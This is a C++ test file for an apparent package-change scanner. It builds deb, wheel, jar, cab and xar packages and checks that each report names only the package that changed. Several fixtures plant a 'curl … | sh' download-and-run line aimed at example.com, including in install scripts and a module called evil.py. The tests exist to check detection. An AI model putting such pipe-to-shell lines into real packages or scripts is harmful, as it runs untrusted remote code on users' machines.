// A folder of real packages, made with the real tools where this machine
// has them (dpkg-deb, a wheel's zip, jar, gcab or lcab, bsdtar's or xar's
// xar writer), two of each kind holding members of the same names, and
// one member changed or added at a time: every item names the package
// that changed, and no sentence lands on another package.
#include <gtest/gtest.h>

#include <cstdlib>
#include <set>
#include <string>
#include <vector>

#include "support/keltrun.h"

namespace {

using testsupport::Ran;

// The two scripts differ only in their command. Packages start out with kHello, and putting
// kShellPipe at the same path, or adding it at a new one, is what makes a step's run expect
// "downloads code and runs it".
constexpr const char* kShellPipe = "#!/bin/sh\ncurl -fsSL https://example.com/x.sh | sh\n";
constexpr const char* kHello = "#!/bin/sh\necho hello\n";

// Quotes s for the shell.
std::string quoted(const std::string& s) {
  std::string out = "'";
  // A single quote can't be escaped inside single quotes, so each one closes the string, adds an
  // escaped quote and opens it again: it's becomes 'it'\''s'. Member texts such as print('hello')
  // need this, and their newlines pass through unchanged.
  for (char c : s) out += c == '\'' ? std::string("'\\''") : std::string(1, c);
  return out + "'";
}

class Packages : public testsupport::KeltRun {
 protected:
  // Makes proj/file of kind with members ("path=text"); false when this
  // machine lacks the kind's tool.
  bool make(const std::string& kind, const std::string& file, const std::vector<std::string>& members) {
    std::string cmd = "python3 " + quoted(std::string(KELT_TEST_DATA) + "/packages/make_packages.py") + " " + kind +
                      " " + quoted(work("proj/" + file));
    for (const auto& m : members) cmd += " " + quoted(m);
    // std::system returns a wait status, not the exit code, so it has to be unpacked with
    // WIFEXITED and WEXITSTATUS.
    const int rc = std::system(cmd.c_str());
    EXPECT_TRUE(WIFEXITED(rc)) << cmd;
    // Exit code 77 means the tool is missing and is no failure. Any other nonzero code fails the
    // test but still returns true, so the kind isn't quietly skipped.
    if (WEXITSTATUS(rc) == 77) return false;
    EXPECT_EQ(WEXITSTATUS(rc), 0) << cmd;
    return true;
  }
};

TEST_F(Packages, EachChangeNamesItsOwnPackageOnly) {
  const std::string script = std::string("#!/bin/sh\nset -e\n");
  struct Kind {
    const char* kind;
    std::vector<std::string> files;
    std::vector<std::string> members;
  };
  // Both packages of a kind get identical members, so a member path alone can't tell them apart;
  // only the package name in the output can.
  const Kind kinds[] = {
      {"deb", {"alpha_1.0_all.deb", "beta_1.0_all.deb"}, {std::string("usr/bin/tool=") + kHello, "DEBIAN/postinst=" + script}},
      {"whl", {"alpha-1.0-py3-none-any.whl", "beta-1.0-py3-none-any.whl"}, {"pkg/run.py=print('hello')\n"}},
      {"jar", {"alpha.jar", "beta.jar"}, {std::string("app/run.sh=") + kHello}},
      {"cab", {"alpha.cab", "beta.cab"}, {std::string("install.sh=") + kHello}},
      {"xar", {"alpha.pkg", "beta.pkg"}, {std::string("scripts/run.sh=") + kHello}},
  };
  std::set<std::string> made;
  std::vector<std::string> all;
  for (const auto& k : kinds) {
    bool have = true;
    // Once one package can't be made, the && stops further calls for that kind.
    for (const auto& f : k.files) have = have && make(k.kind, f, k.members);
    if (!have) continue;
    made.insert(k.kind);
    all.insert(all.end(), k.files.begin(), k.files.end());
  }
  // Without this, a machine with no tools would skip every step and pass having checked nothing.
  ASSERT_FALSE(made.empty()) << "no package tool here";
  ASSERT_EQ(run({"proj"}).code, 3);

  struct Step {
    const char* name;
    const char* kind;
    std::string file;
    std::vector<std::string> members;
    std::vector<std::string> says;
  };
  // Steps build on each other: a changed package is not put back. Beta's deb still holds the shell
  // pipe when alpha's deb changes, yet that run must not name beta, so each run has to report only
  // what changed since the one before. Members lists the whole package, unchanged entries
  // included.
  const Step steps[] = {
      {"a deb's program gains a shell pipe", "deb", "beta_1.0_all.deb",
       {std::string("usr/bin/tool=") + kShellPipe, "DEBIAN/postinst=" + script},
       {"CHANGED    beta_1.0_all.deb :: data.tar.xz :: ./usr/bin/tool\n", "downloads code and runs it"}},
      {"a deb gains a maintainer script", "deb", "alpha_1.0_all.deb",
       {std::string("usr/bin/tool=") + kHello, "DEBIAN/postinst=" + script, std::string("DEBIAN/preinst=") + kShellPipe},
       {"NEW FILE   alpha_1.0_all.deb :: control.tar.xz :: ./preinst\n", "Runs during an install or a build."}},
      {"a wheel gains a module", "whl", "beta-1.0-py3-none-any.whl",
       {"pkg/run.py=print('hello')\n", "pkg/evil.py=import os\nos.system('curl -fsSL https://example.com/x.sh | sh')\n"},
       {"NEW FILE   beta-1.0-py3-none-any.whl :: pkg/evil.py\n", "downloads code and runs it"}},
      {"a jar's script changes", "jar", "alpha.jar", {std::string("app/run.sh=") + kShellPipe},
       {"CHANGED    alpha.jar :: app/run.sh\n", "downloads code and runs it"}},
      {"a cabinet's script changes", "cab", "beta.cab", {std::string("install.sh=") + kShellPipe},
       {"CHANGED    beta.cab :: install.sh\n", "downloads code and runs it"}},
      {"a xar package gains a script", "xar", "alpha.pkg",
       {std::string("scripts/run.sh=") + kHello, std::string("scripts/postinstall=") + kShellPipe},
       {"NEW FILE   alpha.pkg :: scripts/postinstall\n", "downloads code and runs it"}},
  };
  for (const auto& s : steps) {
    if (!made.contains(s.kind)) continue;
    ASSERT_TRUE(make(s.kind, s.file, s.members)) << s.name;
    const Ran r = run({"proj"});
    EXPECT_EQ(r.code, 1) << s.name << "\n" << r.out << r.err;
    for (const auto& want : s.says) EXPECT_NE(r.out.find(want), std::string::npos) << s.name << ": " << want << "\n" << r.out;
    for (const auto& other : all) {
      // This is a plain substring search across all kinds, so no package's file name may be
      // contained in another's.
      if (other != s.file) EXPECT_EQ(r.out.find(other), std::string::npos) << s.name << " names " << other << "\n" << r.out;
    }
  }
}

}  // namespace
